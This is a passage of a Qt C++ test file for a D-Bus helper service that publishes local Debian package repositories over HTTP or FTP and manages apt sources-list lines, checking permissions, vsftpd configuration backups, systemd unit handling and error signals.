    QCOMPARE(m_shell->publishedRepos().size(), 0);
}

void TestHelperService::ftpSourceLineNeedsAptMethod_data()
{
    QTest::addColumn<bool>("method");
    QTest::newRow("apt without the ftp method (Debian's default)") << false;
    QTest::newRow("apt with the ftp method enabled") << true;
}

void TestHelperService::ftpSourceLineNeedsAptMethod()
{
    QFETCH(bool, method);
    setAptFtpMethod(method);
    QFile::remove(m_paths.sourcesList);
    const QString line = QStringLiteral("deb [trusted=yes] ftp://10.1.1.1:2121/ bookworm main");
    QSignalSpy critical(m_shell.get(), &RepoShell::critical);
    QSignalSpy criticalNimb(m_shell.get(), &RepoShell::criticalNimb);

    // One comparison for both rows: adding the line must succeed exactly when the method is
    // enabled.
    QCOMPARE(m_shell->addLocalSource(line), method);
    QCoreApplication::processEvents();
    if (method) {
        QCOMPARE(readFile(m_paths.sourcesList), line + QLatin1Char('\n'));
        QCOMPARE(criticalNimb.count(), 0);
    } else {
        // "<missing>" comes from readFile(): the refused call did not even create an empty sources
        // list.
        QCOMPARE(readFile(m_paths.sourcesList), QStringLiteral("<missing>"));
        QCOMPARE(critical.count(), 1);
        QCOMPARE(criticalNimb.count(), 1);
        QCOMPARE(criticalNimb.at(0).at(0).toString(),
                 QStringLiteral("Cannot add the line to the local sources list"));
        const QString detail = criticalNimb.at(0).at(1).toString();
        QVERIFY2(detail.contains(QStringLiteral("no ftp method")), qPrintable(detail));
        QVERIFY2(detail.contains(QStringLiteral("Dir::Bin::Methods::ftp")), qPrintable(detail));
    }
    // The line is still there to be shown for other machines.
    QCOMPARE(m_shell->sourcesListEntry(true, QString(), 2121, FTP, QStringLiteral("10.1.1.1")), line);
    // Back to the state initTestCase() set up, so the tests that follow do not depend on which row
    // ran last.
    setAptFtpMethod(false);
    QFile::remove(m_paths.sourcesList);
}

void TestHelperService::unreadableRepositoryRefused_data()
{
    QTest::addColumn<QString>("closed");
    // Debian 12 makes home directories 0700; the server's dynamic user cannot enter them.
    QTest::newRow("a home directory 0700 above it") << "home";
    QTest::newRow("the repository itself 0700") << "home/user/repo";
}

void TestHelperService::unreadableRepositoryRefused()
{
    QFETCH(QString, closed);
    // Both rows publish the same path and differ only in where the way is barred: at "home", two
    // levels above, or at the repository itself. The message names the repository in both cases.
    const QString repo = makeRepoDir(QStringLiteral("home/user/repo"));
    // The owner keeps every right, so the helper started by this test could still read the files
    // itself. The refusal has to come from looking at what other users may do, along the whole
    // path.
    QVERIFY(QFile::setPermissions(m_dir->filePath(QStringLiteral("repos/") + closed),
                                  QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner));
    const int port = freePort();
    QVERIFY(port > 0);
    m_systemd->clearCalls();
    QSignalSpy criticalNimb(m_shell.get(), &RepoShell::criticalNimb);

    QDBusInterface helper = helperInterface();
    NimbAdminRepoInterface listener;
    QSignalSpy errors(&listener, &NimbAdminRepoInterface::Error);
    const QDBusReply<bool> reply = helper.call(QStringLiteral("PublishRepo"), repo, port, int(HTTP));
    QVERIFY2(reply.isValid(), qPrintable(reply.error().message()));
    QVERIFY(!reply.value());
    QTRY_COMPARE(errors.count(), 1);
    QCOMPARE(
        errors.at(0).at(1).toString(),
        QStringLiteral("The web server runs as an unprivileged user and cannot read %1. Make it readable "
                       "by others or publish a repository outside your home directory.")
            .arg(repo));
    QVERIFY(!QFileInfo::exists(HttpServer(m_paths).unitFilePath(port)));
    // filter() matches anywhere in the text, so a "restart" would be found as well as a "start".
    QCOMPARE(m_systemd->calls().filter(QStringLiteral("start")), QStringList());
    // The first row has to open "home" again, or the second one would be refused for the wrong
    // reason.
    QVERIFY(
        QFile::setPermissions(m_dir->filePath(QStringLiteral("repos/") + closed), PublicTree::permissions));
}

void TestHelperService::vsftpdConfigurationKeptOnce()
{
    const QString original = m_paths.vsftpdConfig + QStringLiteral(".nimb-admin-repo.orig");
    // Without an earlier copy the first publication has to make one, and the copy compared below
    // is surely from this test.
    QFile::remove(original);
    const QString own = QStringLiteral("# the administrator's own settings\nlisten=NO\nftpd_banner=hi\n");
    QVERIFY(DebBuilder::writeTextFile(m_paths.vsftpdConfig, own));
    const int port = freePort();
    QVERIFY(port > 0);

    QVERIFY(m_shell->publishRepo(port, FTP));
    QCOMPARE(readFile(original), own);
    // The newlines on both sides make this match a whole line: with port 2121, a line such as
    // "listen_port=21210" would not pass.
    QVERIFY(readFile(m_paths.vsftpdConfig).contains(QStringLiteral("\nlisten_port=%1\n").arg(port)));
    // The second publication replaces the program's own configuration: the copy stays the first one.
    QVERIFY(m_shell->publishRepo(port + 1 > 65535 ? port - 1 : port + 1, FTP));
    QCOMPARE(readFile(original), own);
    QVERIFY(m_shell->unpublishRepo(port + 1 > 65535 ? port - 1 : port + 1, FTP));
    QFile::remove(original);
}

void TestHelperService::failedStopKeepsUnit()
{
    const int port = freePort();
    QVERIFY(port > 0);
    QVERIFY(m_shell->publishRepo(port, HTTP));
    const QString unit = HttpServer(m_paths).unitFilePath(port);
    const PublishedRepo published{port, QStringLiteral("HTTP"), m_repo->path()};
    QCOMPARE(m_shell->publishedRepos(), QList<PublishedRepo>({published}));

    setSystemctlFails(QStringLiteral("stop"), true);
    QSignalSpy criticalNimb(m_shell.get(), &RepoShell::criticalNimb);
    QVERIFY(!m_shell->unpublishRepo(port, HTTP));
    // Switched back before the checks, and also because the second unpublish call below needs a
    // stop that works.
    setSystemctlFails(QStringLiteral("stop"), false);
    QTRY_COMPARE(criticalNimb.count(), 1);
    QCOMPARE(criticalNimb.at(0).at(0).toString(),
             QStringLiteral("Cannot end the publication on port %1").arg(port));
    QVERIFY2(criticalNimb.at(0).at(1).toString().contains(QStringLiteral("told to fail stop")),
             qPrintable(criticalNimb.at(0).at(1).toString()));
    // The publication goes on, and the window still lists it.
    QVERIFY(QFileInfo(unit).isFile());
    QVERIFY(m_shell->isPublished(port, HTTP));
    QCOMPARE(m_shell->publishedRepos(), QList<PublishedRepo>({published}));
    // The unit must stay enabled along with its file. A failed stop that had already disabled it
    // would leave a publication that runs now but is gone after the next boot.
    QVERIFY(m_systemd->isEnabled(HttpServer::serviceName(port)));

    // The same call succeeds once systemctl stop works again: the failed attempt left all that is
    // needed to try once more.
    QVERIFY(m_shell->unpublishRepo(port, HTTP));
    QVERIFY(!QFileInfo::exists(unit));
    QCOMPARE(m_shell->publishedRepos().size(), 0);
}

void TestHelperService::removingAbsentLineAnswersFalse()
{
    const QString present = QStringLiteral("deb http://10.1.1.1:8000/ bookworm main contrib");
    QVERIFY(DebBuilder::writeTextFile(m_paths.sourcesList, present + QLatin1Char('\n')));
    QSignalSpy critical(m_shell.get(), &RepoShell::critical);
    QSignalSpy criticalNimb(m_shell.get(), &RepoShell::criticalNimb);
    // One component fewer than the line in the file: another line, not there.
    QVERIFY(!m_shell->removeLocalSource(QStringLiteral("deb http://10.1.1.1:8000/ bookworm main")));
    QCoreApplication::processEvents();
    QCOMPARE(critical.count(), 1);
    QCOMPARE(critical.at(0).at(0).toString(),
             QStringLiteral("Failed to remove repository from local sources list!"));
    QCOMPARE(criticalNimb.count(), 1);
    QVERIFY2(criticalNimb.at(0).at(1).toString().contains(QStringLiteral("is not in")),
             qPrintable(criticalNimb.at(0).at(1).toString()));
    // The file is as it was, with its one line: a removal that finds nothing must not rewrite the
    // list.
    QCOMPARE(readFile(m_paths.sourcesList), present + QLatin1Char('\n'));
    QFile::remove(m_paths.sourcesList);
}

void TestHelperService::introspectionListsError()
{
    // Introspect belongs to the standard interface that D-Bus objects offer beside their own, so
    // it needs a proxy for that interface name at the same service and path.
    QDBusInterface introspectable(
        QString::fromLatin1(HelperServiceName), QString::fromLatin1(HelperObjectPath),
        QStringLiteral("org.freedesktop.DBus.Introspectable"), QDBusConnection::systemBus());
    const QDBusReply<QString> xml = introspectable.call(QStringLiteral("Introspect"));
    QVERIFY2(xml.isValid(), qPrintable(xml.error().message()));
    // Leaves the spacing and the other attributes of the arguments open, but demands two string
    // arguments and nothing else in the signal: the text and the detail that the shell passes on.
    const QRegularExpression signal(
        QStringLiteral("<signal name=\"Error\">\\s*<arg [^>]*type=\"s\"[^>]*/>\\s*<arg "
                       "[^>]*type=\"s\"[^>]*/>\\s*</signal>"));
    QVERIFY2(xml.value().contains(signal), qPrintable(xml.value()));
    for (const char *method : {"AddLocalSource", "RemoveLocalSource", "PublishRepo", "UnpublishRepo"}) {
        QVERIFY(xml.value().contains(QStringLiteral("<method name=\"%1\">").arg(QLatin1String(method))));
    }
}

void TestHelperService::ftpPublication()
{
    const int port = freePort();
    QVERIFY(port > 0);
    QVERIFY(m_shell->publishRepo(port, FTP));
    // The repository becomes the root for anonymous users, and the newlines make sure the whole
    // path is compared and not just its beginning.
    QVERIFY(readFile(m_paths.vsftpdConfig).contains(QStringLiteral("\nanon_root=%1\n").arg(m_repo->path())));
    QVERIFY(m_shell->isPublished(port, FTP));
    // A publication is known by port and protocol together: the same port over HTTP and the next
    // port over FTP must both count as not published.
    QVERIFY(!m_shell->isPublished(port, HTTP));
    QVERIFY(!m_shell->isPublished(port + 1, FTP));
    QCOMPARE(m_shell->publishedRepos().size(), 1);
    QCOMPARE(m_shell->publishedRepos().at(0), (PublishedRepo{port, QStringLiteral("FTP"), m_repo->path()}));

    QVERIFY(m_shell->unpublishRepo(port, FTP));
    QVERIFY(!m_shell->isPublished(port, FTP));
    QCOMPARE(m_shell->publishedRepos().size(), 0);
}

void TestHelperService::httpPublicationReadByApt()
{
    const int port = freePort();
    QVERIFY(port > 0);
    QSignalSpy critical(m_shell.get(), &RepoShell::critical);
    QSignalSpy criticalNimb(m_shell.get(), &RepoShell::criticalNimb);
    // value() gives an empty item when the index does not exist, where at() would not allow it.
    // The failure text can thus be put together even when no Error signal came.
    QVERIFY2(m_shell->publishRepo(port, HTTP), qPrintable(m_systemd->unitLog(HttpServer::serviceName(port)) +
                                                          criticalNimb.value(0).value(1).toString()));
    QCOMPARE(critical.count(), 0);
    QVERIFY(m_shell->isPublished(port, HTTP));
    QCOMPARE(m_shell->publishedRepos(),
             QList<PublishedRepo>({PublishedRepo{port, QStringLiteral("HTTP"), m_repo->path()}}));
    QVERIFY(m_systemd->isEnabled(HttpServer::serviceName(port)));

    const QString line = m_shell->sourcesListEntry(true, QString(), port, HTTP, QStringLiteral("127.0.0.1"));
    // The suite "bookworm" and the component "main" are not passed in: they come from the
    // repository the shell has open.
    QCOMPARE(line, QStringLiteral("deb [trusted=yes] http://127.0.0.1:%1/ bookworm main").arg(port));
    AptRoot apt;
    QVERIFY2(apt.isValid(), qPrintable(apt.lastError()));
    // "DIRECT" makes apt connect by itself, so a proxy set up on the machine does not get between
    // it and the server on 127.0.0.1.
    QVERIFY(apt.setOption(QStringLiteral("Acquire::http::Proxy"), QStringLiteral("DIRECT")));
    QVERIFY(apt.addSource(line));
    QVERIFY2(apt.update(), qPrintable(apt.lastError() + m_systemd->unitLog(HttpServer::serviceName(port))));
    QCOMPARE(apt.candidate(QStringLiteral("hello-nimb")), QStringLiteral("1.0-1"));
    // The simulation installs nothing; it shows that apt can plan the installation from the index
    // it has just fetched over HTTP.
    QVERIFY2(apt.run(QStringLiteral("apt-get"),
                     {QStringLiteral("install"), QStringLiteral("--simulate"), QStringLiteral("hello-nimb")}),
             qPrintable(apt.lastError()));
    QVERIFY2(apt.lastOutput().contains(QStringLiteral("Inst hello-nimb (1.0-1")),
             qPrintable(apt.lastOutput()));

    // The same line into the local sources list and out again.
    QVERIFY(!m_shell->isInLocalSources(line));
    QVERIFY(m_shell->addLocalSource(line));
    QVERIFY(m_shell->isInLocalSources(line));
    QCOMPARE(readFile(m_paths.sourcesList), line + QLatin1Char('\n'));
    // Adding a line that is already there succeeds and leaves the file as it is, with the line in
    // it once.
    QVERIFY(m_shell->addLocalSource(line));
    QCOMPARE(readFile(m_paths.sourcesList), line + QLatin1Char('\n'));
    QVERIFY(m_shell->removeLocalSource(line));
    QVERIFY(!m_shell->isInLocalSources(line));

    QVERIFY(m_shell->unpublishRepo(port, HTTP));
    QVERIFY(!m_shell->isPublished(port, HTTP));
    QCOMPARE(m_shell->publishedRepos().size(), 0);
    QVERIFY(!m_systemd->isEnabled(HttpServer::serviceName(port)));
    // Asks the network rather than the shell: the files may be gone while a server process still
    // holds the port.
    QVERIFY(!portAnswers(port));
    // The two spies have watched since before the publication, so this covers every step above:
    // none of the successful calls may report anything.
    QCOMPARE(critical.count(), 0);
    QCOMPARE(criticalNimb.count(), 0);
}

// A main function with a QCoreApplication: no display is needed, but there is an event loop,
// without which the D-Bus signals awaited above would not be delivered.
QTEST_GUILESS_MAIN(TestHelperService)
#include "tst_helperservice.moc"
